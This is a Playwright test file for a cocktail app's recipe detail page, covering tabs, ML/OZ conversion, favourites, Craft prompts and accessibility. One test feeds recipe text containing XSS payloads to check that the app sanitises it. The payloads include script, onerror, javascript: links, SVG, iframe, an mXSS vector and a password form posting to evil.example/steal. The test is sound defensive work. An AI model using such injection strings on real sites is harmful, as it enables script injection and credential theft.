import { expect, test, type Page } from '@playwright/test';
import { axeViolations } from './a11y_helpers';
import { serveExtraRecipe } from './store_helpers';
import { trackErrors, withNavigationHook } from './shell_helpers';
import { pageIdle } from './support/page_idle';

// The recipe detail on the shipped catalogue, imported by the splash on a fresh profile.

/** A fresh start: the splash imports the catalogue and leaves for the explore tab. */
async function openApp(page: Page): Promise<void> {
  await page.goto(withNavigationHook('/'));
  await expect(page).toHaveURL(/\/explore$/, { timeout: 30_000 });
}

/**
 * Waits for the navigation object, pushes the page, then waits for the title. The slug is passed
 * as an argument because the function runs in the browser and cannot see the test's variables.
 * void keeps evaluate from waiting for the navigation, so the heading check is what tells that the
 * page is there.
 */
async function openRecipe(page: Page, slug: string, name: string): Promise<void> {
  await page.waitForFunction(() => !!window.quaffinoNavigation);
  await page.evaluate((s) => void window.quaffinoNavigation!.pushRecipeDetail(s), slug);
  await expect(detail(page).getByRole('heading', { name, exact: true, level: 1 })).toBeVisible();
}

/** The detail on top; pages left behind stay in the document for a while. */
const detail = (page: Page) => page.locator('.recipe-detail-screen:not(.ion-page-hidden)').last();
/**
 * Without the exact match, "Ingredients" would also find "Additional Ingredients".
 */
const section = (page: Page, title: string) => detail(page).getByRole('region', { name: title, exact: true });
const pageTab = (page: Page, name: 'About' | 'Recipe') => detail(page).getByRole('tab', { name });
/**
 * Found by its accessible name, which begins with "Units: ", while the visible text is just ML or
 * OZ.
 */
const unitPill = (page: Page) => section(page, 'Ingredients').getByRole('button', { name: /^Units: / });

test('the about page shows the story and the ice, glass and garnish table; the switch and a swipe change pages', async ({ page }) => {
  const errors = trackErrors(page);
  await openApp(page);
  await openRecipe(page, 'pina-colada', 'Piña Colada');
  await expect(detail(page).getByLabel('Tags')).toHaveText('Classic · Tiki · Frozen · Rum · Creamy · Tropical');

  const about = detail(page).getByRole('tabpanel', { name: 'About' });
  await expect(about.getByRole('row')).toHaveText([
    'IceBlended with ice',
    'GlassHurricane Glass',
    // Every garnish line, the additional one included.
    'GarnishPineapple Wedge, Cocktail Cherry, Ice for Blending',
  ]);

  await pageTab(page, 'Recipe').click();
  const recipe = detail(page).getByRole('tabpanel', { name: 'Recipe' });
  await expect(recipe.getByRole('heading', { level: 2 })).toHaveText([
    'Ingredients',
    'Additional Ingredients',
    'Garnish',
    'Glass',
    'Crafting Instructions',
  ]);
  await expect(section(page, 'Additional Ingredients')).toContainText('Ice for Blending1.0 Cup(s)');
  await expect(section(page, 'Garnish')).toContainText('Pineapple Wedge, Cocktail Cherry');
  // Folding the ingredients hides their rows.
  await section(page, 'Ingredients').getByRole('button', { name: 'Fold Ingredients' }).click();
  await expect(section(page, 'Ingredients').getByText('White Rum')).toBeHidden();
  await section(page, 'Ingredients').getByRole('button', { name: 'Unfold Ingredients' }).click();
  await expect(section(page, 'Ingredients').getByText('White Rum')).toBeVisible();

  // A swipe back to the first page moves the switch with it.
  await detail(page)
    .locator('.recipe-detail-pages')
    .evaluate((el) => el.scrollTo({ left: 0, behavior: 'instant' }));
  await expect(pageTab(page, 'About')).toHaveAttribute('aria-selected', 'true');
  await expect(about.getByRole('row').first()).toBeVisible();
  expect(errors).toEqual([]);
});

test('the ML/OZ pill rewrites the amounts, and the choice holds after reopening and after a reload', async ({ page }) => {
  await openApp(page);
  await openRecipe(page, 'daiquiri', 'Daiquiri');
  await pageTab(page, 'Recipe').click();
  // A locator is looked up anew at each use, so this one stays valid after the page is reopened or
  // reloaded.
  const ingredients = section(page, 'Ingredients');
  await expect(unitPill(page)).toHaveText('ML');
  await expect(ingredients).toContainText('White Rum60.0 ML');

  await unitPill(page).click();
  await expect(unitPill(page)).toHaveText('OZ');
  // With one decimal, 60.0 ML becomes 2.0 OZ and 25.0 ML of lime juice becomes 0.8 OZ.
  await expect(ingredients).toContainText('White Rum2.0 OZ');
  await expect(ingredients).toContainText('Fresh Lime Juice0.8 OZ');

  // Reopened: a new page reads the stored ounces and starts on OZ.
  await detail(page).getByRole('button', { name: 'Back' }).click();
  await expect(page).toHaveURL(/\/explore$/);
  await openRecipe(page, 'daiquiri', 'Daiquiri');
  await pageTab(page, 'Recipe').click();
  await expect(unitPill(page)).toHaveText('OZ');
  await expect(ingredients).toContainText('White Rum2.0 OZ');

  await page.reload();
  // The address keeps the slug, so the reload comes back to the same recipe without another push.
  await expect(detail(page).getByRole('heading', { name: 'Daiquiri', level: 1 })).toBeVisible();
  await pageTab(page, 'Recipe').click();
  await expect(unitPill(page)).toHaveText('OZ');
  await expect(ingredients).toContainText('Simple Syrup0.5 OZ');

  // And back to millilitres, with the amounts they started with.
  await unitPill(page).click();
  await expect(ingredients).toContainText('White Rum60.0 ML');
  await page.reload();
  await pageTab(page, 'Recipe').click();
  await expect(unitPill(page)).toHaveText('ML');
  // Shows that the switch converts from the stored amount and not from the number on screen: the
  // rounded 0.8 OZ would give about 24 ML instead of 25.0.
  await expect(ingredients).toContainText('Fresh Lime Juice25.0 ML');
});

test('a recipe written in ounces opens on OZ and shows ounces in both modes', async ({ page }) => {
  await openApp(page);
  await openRecipe(page, 'tommys-margarita', "Tommy's Margarita");
  await pageTab(page, 'Recipe').click();
  // The pill was not touched and the profile is new, so OZ here comes from the recipe and not from
  // a stored choice.
  await expect(unitPill(page)).toHaveText('OZ');
  await expect(section(page, 'Ingredients')).toContainText('Tequila Blanco2.0 OZ');
  await expect(section(page, 'Shake Technique')).toContainText('Shaken');
});

test('the heart follows the store and survives a reload', async ({ page }) => {
  await openApp(page);
  await openRecipe(page, 'negroni', 'Negroni');
  const heart = detail(page).getByRole('button', { name: 'Favourite' });
  await expect(heart).toHaveAttribute('aria-pressed', 'false');
  await heart.click();
  await expect(heart).toHaveAttribute('aria-pressed', 'true');
  await page.reload();
  await expect(detail(page).getByRole('heading', { name: 'Negroni', level: 1 })).toBeVisible();
  await expect(heart).toHaveAttribute('aria-pressed', 'true');

  // Two quick taps unlike and like again: the heart shows each answer of the store in turn.
  await page.evaluate(() => {
    const shown: string[] = [];
    (window as unknown as { heartShown: string[] }).heartShown = shown;
    const look = () => {
      const v = document
        .querySelector('.recipe-detail-screen:not(.ion-page-hidden) button[aria-label="Favourite"]')
        ?.getAttribute('aria-pressed');
      if (v && shown[shown.length - 1] !== v) shown.push(v);
    };
    look();
    new MutationObserver(look).observe(document.body, { subtree: true, childList: true, attributes: true });
  });
  await heart.click();
  await heart.click();
  await expect.poll(() => page.evaluate(() => (window as unknown as { heartShown: string[] }).heartShown)).toEqual(['true', 'false', 'true']);
  await expect(heart).toHaveAttribute('aria-pressed', 'true');
  await page.reload();
  await expect(heart).toHaveAttribute('aria-pressed', 'true');
  await heart.click();
  await expect(heart).toHaveAttribute('aria-pressed', 'false');
  await page.reload();
  await expect(detail(page).getByRole('heading', { name: 'Negroni', level: 1 })).toBeVisible();
  await expect(heart).toHaveAttribute('aria-pressed', 'false');
});

test('without a scale, Craft asks first: "Ok" stays, and closing the connect dialog unconnected stays too', async ({ page }) => {
  await openApp(page);
  await openRecipe(page, 'negroni', 'Negroni');
  // Looked up inside the detail page, because the Explore cards behind it have Craft buttons too.
  const craft = detail(page).getByRole('button', { name: 'Craft', exact: true });
  await craft.click();
  await expect(page.getByText('Howdy!')).toBeVisible();
  await page.getByRole('button', { name: 'Ok' }).click();
  await expect(page.getByText('Howdy!')).toHaveCount(0);
  // "Ok" closes the prompt and nothing more; the recipe stays open.
  await expect(page).toHaveURL(/\/recipe-detail/);

  await craft.click();
  await page.getByRole('button', { name: "I've got - help me connect" }).click();
  const dialog = page.locator('ion-modal.connect-device-dialog');
  await expect(dialog.getByRole('heading', { name: 'Choose Your Device' })).toBeVisible();
  await dialog.getByRole('button', { name: 'Close' }).click();
  await expect(dialog).toHaveCount(0);
  await expect(page).toHaveURL(/\/recipe-detail/);
  // Craft goes on only with a connection, so a dialog closed without one must not lead to the
  // craft page.
  await expect(page.locator('.craft-page')).toHaveCount(0);
});

test('an unknown slug says the recipe is not found, offers no Craft, and raises no error', async ({ page }) => {
  const errors = trackErrors(page);
  await openApp(page);
  // openRecipe cannot be used here, since it waits for a recipe heading that will not come.
  await page.evaluate(() => void window.quaffinoNavigation!.pushRecipeDetail('no-such-drink'));
  await expect(page).toHaveURL(/recipeSlug=no-such-drink$/);
  await expect(detail(page).locator('ion-title')).toHaveText('Recipe not found');
  await expect(detail(page).getByRole('button', { name: 'Craft', exact: true })).toHaveCount(0);
  // Neither of the recipe's parts may be drawn as an empty shell.
  await expect(detail(page).getByRole('tabpanel', { name: 'About' })).toHaveCount(0);
  expect(errors).toEqual([]);
});

test.describe('hostile HTML', () => {
  // The catalogue file is swapped on its way to the first import; no service worker may answer it.
  test.use({ serviceWorkers: 'block' });

  const hostile = [
    '<p>Stir gently.</p>',
    '<script>window.__pwned = "script"</script>',
    '<img src="nope.png" onerror="window.__pwned = \'onerror\'">',
    '<a id="bad-link" href="javascript:window.__pwned = \'link\'">Tap me</a>',
    '<a id="good-link" href="https://example.org/bitters" target="_self">Read more</a>',
    '<a id="app-link" href="/devices">Devices</a>',
    '<svg><script>window.__pwned = "svg"</script><circle onload="window.__pwned = \'svg onload\'"/></svg>',
    '<iframe src="javascript:window.__pwned = \'iframe\'"></iframe>',
    '<form action="https://evil.example/steal"><input name="password"><button>Send</button></form>',
    '<style>ion-app { display: none !important; }</style>',
    '<div id="clicky" onclick="window.__pwned = \'onclick\'">Touch here</div>',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = \'mxss\'">',
  ].join('');

  test('about text and instructions run nothing, and links open outside the app', async ({ page }) => {
    const errors = trackErrors(page);
    await serveExtraRecipe(page, {
      id: 9999,
      slug: 'hostile-drink',
      name: 'Hostile Drink',
      about: hostile,
      additionalInstrucutions: hostile.replace('Stir gently.', 'Shake hard.'),
    });
    await openApp(page);
    await openRecipe(page, 'hostile-drink', 'Hostile Drink');
    const about = detail(page).locator('.recipe-detail-about-text');
    await expect(about.getByText('Stir gently.')).toBeVisible();

    await about.locator('#clicky').click();
    await about.locator('#bad-link').click();
    await pageTab(page, 'Recipe').click();
    const instructions = detail(page).locator('.recipe-detail-instructions');
    await expect(instructions.getByText('Shake hard.')).toBeVisible();
    await instructions.locator('#clicky').click();
    await pageIdle(page);

    expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined();
    await expect(page.locator('ion-app')).toBeVisible();
    for (const box of [about, instructions]) {
      const report = await box.evaluate((el) => ({
        handlers: [...el.querySelectorAll('*')].flatMap((n) => [...n.attributes].map((a) => a.name)).filter((a) => a.startsWith('on')),
        dangerous: el.querySelectorAll('script, iframe, form, input, button, style, svg, math').length,
        links: [...el.querySelectorAll('a')].map((a) => ({
          id: a.id,
          href: a.getAttribute('href'),
          target: a.getAttribute('target'),
          rel: a.getAttribute('rel'),
        })),
      }));
      expect(report.handlers).toEqual([]);
      expect(report.dangerous).toBe(0);
      expect(report.links).toEqual([
        { id: 'bad-link', href: null, target: null, rel: null },
        { id: 'good-link', href: 'https://example.org/bitters', target: '_blank', rel: 'noopener noreferrer' },
        { id: 'app-link', href: null, target: null, rel: null },
      ]);
    }
    await expect(page).toHaveURL(/recipeSlug=hostile-drink$/);
    expect(errors).toEqual([]);
  });
});

test('a recipe of your own that names no ice or glass shows no empty labels for them', async ({ page }) => {
  const errors = trackErrors(page);
  await openApp(page);
  for (const [name, about] of [
    ['Bare Fizz', 'Just vodka and soda.'],
    ['Barer Fizz', ''],
  ]) {
    await page.getByRole('tab', { name: 'Create' }).click();
    await page.getByRole('button', { name: 'Cocktail info' }).click();
    const dialog = page.getByRole('dialog', { name: 'Cocktail Info' });
    await dialog.getByLabel('Cocktail Name').fill(name);
    await dialog.getByLabel('About (optional)').fill(about);
    await dialog.getByRole('button', { name: 'Done' }).click();
    await expect(dialog).toBeHidden();
    await page.getByRole('button', { name: 'Save' }).click();
    await expect(page.getByRole('status').filter({ hasText: `Recipe "${name}" saved!` })).toBeVisible();

    await page.getByRole('tab', { name: 'Search' }).click();
    const search = page.locator('.search-screen:not(.ion-page-hidden)');
    await search.getByRole('searchbox', { name: 'Search' }).fill(name);
    await search.getByRole('button', { name, exact: true }).click();
    await expect(detail(page).getByRole('heading', { name, level: 1 })).toBeVisible();
    await expect(detail(page).getByRole('rowheader')).toHaveCount(0);
    await expect(detail(page).locator('.recipe-detail-divider')).toHaveCount(0);
    // With nothing written at all, the page says so instead of standing empty.
    await expect(detail(page).getByText(about === '' ? 'Nothing is written about this drink yet.' : about, { exact: true })).toBeVisible();
    expect(await axeViolations(page)).toEqual([]);
    await detail(page).getByRole('button', { name: 'Back' }).click();
  }
  expect(errors).toEqual([]);
});
